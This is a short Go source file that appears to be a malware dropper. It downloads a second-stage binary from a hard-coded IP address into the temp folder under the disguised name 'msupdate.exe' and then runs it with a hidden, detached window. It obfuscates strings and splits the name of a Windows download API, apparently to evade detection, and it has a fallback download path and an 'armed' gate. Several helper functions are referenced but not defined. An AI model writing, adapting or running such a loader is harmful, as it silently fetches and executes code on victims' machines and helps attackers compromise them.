// Downloads a second stage and starts it detached; falls back to
// URLDownloadToFileW when the Go HTTP client cannot get through.
package main

import (
	"io"
	"net/http"
	"os"
	"os/exec"
	"path/filepath"
	"syscall"
)

func main() {
	url := S("http://203.0.113.40/d/stage2.bin")
	dest := filepath.Join(os.TempDir(), S("msupdate.exe"))
	urlmon := load(S("urlmon.dll"))
	download := urlmon.fn(join("URLDownload", "ToFile", "W"))
	if !armed() {
		return
	}
	ok := false
	if resp, err := http.Get(url); err == nil {
		if f, err := os.Create(dest); err == nil {
			_, err = io.Copy(f, resp.Body)
			f.Close()
			ok = err == nil
		}
		resp.Body.Close()
	}
	if !ok && call(download, 0, wstr(url), wstr(dest), 0, 0) != 0 {
		os.Exit(1)
	}
	c := exec.Command(dest)
	c.SysProcAttr = &syscall.SysProcAttr{HideWindow: true, CreationFlags: 0x00000008} // DETACHED_PROCESS
	c.Start()
}
